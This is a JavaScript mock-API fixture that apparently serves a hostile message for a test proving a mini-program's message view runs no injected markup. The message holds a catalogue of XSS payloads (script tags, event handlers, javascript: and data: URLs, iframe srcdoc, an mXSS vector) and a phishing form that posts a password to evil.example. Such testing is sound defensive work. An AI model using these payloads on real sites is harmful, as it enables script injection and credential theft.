// Answers for the shared helpers' journeys. Scenario "hostile": the service
// message 666 carries markup that tries every way of running code in the app,
// so the journey can show that none of it runs. Other messages are answered as
// before.
const HOSTILE_ID = 666

export const HOSTILE_CONTENT = `<p>安全提示：请勿点击来历不明的链接。</p>
<script>window.__pwned = 'script'</script>
<img src="x" onerror="window.__pwned = 'img'; alert('img')">
<svg onload="window.__pwned = 'svg'"><circle r="1"></circle></svg>
<p onclick="window.__pwned = 'click'">点击此处查看详情</p>
<a href="javascript:window.__pwned = 'link'; alert('link')">点我领取</a>
<a href="data:text/html,&lt;script&gt;alert('data')&lt;/script&gt;">数据链接</a>
<iframe src="javascript:window.__pwned = 'iframe'"></iframe>
<iframe srcdoc="&lt;script&gt;parent.__pwned = 'srcdoc'&lt;/script&gt;"></iframe>
<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>
<div style="position: fixed; inset: 0; z-index: 9999; background: red">遮挡层</div>
<p>Orvane 服务团队</p>
<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned = 'mxss'">`

export default function (r) {
  const path = '/miniprogram/lawyer_services/msgitem'
  // the detail's own answers (loaded before this file) stay for every other message
  const before = r.api.get(path)
  const { handler: _previous, ...options } = before ?? {}
  r.on(
    path,
    (fields, ctx) => {
      if (ctx.state.scenario === 'hostile' && Number(fields.id) === HOSTILE_ID)
        return { code: 1, msg: 'ok', data: { msg: { id: HOSTILE_ID, content: HOSTILE_CONTENT } } }
      return before ? before.handler(fields, ctx) : { code: 0, msg: '消息不存在' }
    },
    options,
  )
}
